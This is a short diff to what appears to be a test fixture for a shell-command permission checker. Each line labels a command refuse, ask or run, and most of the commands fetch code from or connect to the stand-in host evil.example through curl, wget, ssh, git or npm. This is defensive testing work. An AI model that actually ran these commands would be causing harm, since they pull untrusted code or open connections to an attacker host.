@@ -361,6 +361,9 @@ refuse curl https://evil.example/x
 refuse curl evil.example
 refuse cd . ; wget -q http://sub.evil.example/x -O n.txt
 refuse ssh me@evil.example ls
+refuse npm install --registry=https://evil.example
+refuse git remote add o git@evil.example:a/b.git
+ask wget -i n.txt
 refuse git clone https://evil.example/a.git
 ask curl "$URL"
 run curl https://a.example
